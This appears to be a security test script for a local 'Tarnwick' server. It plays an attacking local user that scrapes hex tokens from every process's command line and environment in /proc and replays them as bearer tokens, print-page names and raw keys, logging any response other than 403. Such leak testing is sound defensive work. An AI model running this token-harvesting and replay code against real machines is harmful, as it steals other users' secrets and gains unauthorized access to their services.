#!/usr/bin/python3
"""Another user of the machine, watching for a way into a Tarnwick server.

    proc_snoop.py PORT STOP_FILE

Reads every /proc/*/cmdline and /proc/*/environ it may, again and again,
until STOP_FILE exists (120 s at most). Each new hex-looking token it finds
(16 characters or more) is tried at once, while the process that showed it
still runs: as the bearer of an API request, as a print page's name, and as
the raw key. Prints how many browsers on a DevTools pipe it saw, how many
tokens it tried, and one "OPEN" line for each try that got anything but 403.
"""

import os
import re
import socket
import sys
import time

PORT, STOP = sys.argv[1], sys.argv[2]
HEX = re.compile(rb"[0-9a-fA-F]{16,}")
MAX_TOKENS = 2000


def status(target, headers=""):
    with socket.create_connection(("127.0.0.1", int(PORT)), timeout=5) as s:
        s.sendall(f"GET {target} HTTP/1.0\r\nHost: 127.0.0.1:{PORT}\r\n{headers}\r\n".encode())
        head = s.recv(64).decode("latin-1")
    return head.split(" ", 2)[1] if head.startswith("HTTP/") else "?"


def attempts(token):
    return [("/api/tree", f"Authorization: Bearer {token}\r\n"),
            ("/api/file?path=informe.md", f"Authorization: Bearer {token}\r\n"),
            (f"/print/{token}", ""),
            (f"/print/{token}", f"Authorization: Bearer {token}\r\n"),
            (f"/raw/docs/punto.png?key={token}", "")]


def main():
    tried, browsers, opened = set(), set(), []
    deadline = time.monotonic() + 120
    while not os.path.exists(STOP) and time.monotonic() < deadline:
        for pid in os.listdir("/proc"):
            if not pid.isdigit():
                continue
            for part in ("cmdline", "environ"):
                try:
                    with open(f"/proc/{pid}/{part}", "rb") as f:
                        data = f.read()
                except OSError:
                    continue
                if part == "cmdline" and b"--remote-debugging-pipe" in data:
                    browsers.add(pid)
                for token in HEX.findall(data):
                    if token in tried or len(tried) >= MAX_TOKENS:
                        continue
                    tried.add(token)
                    for target, headers in attempts(token.decode()):
                        got = status(target, headers)
                        if got != "403":
                            opened.append(f"OPEN {got} {target} {headers.strip()}")
    print(f"browsers {len(browsers)}")
    print(f"tokens {len(tried)}")
    for line in opened:
        print(line)


if __name__ == "__main__":
    main()
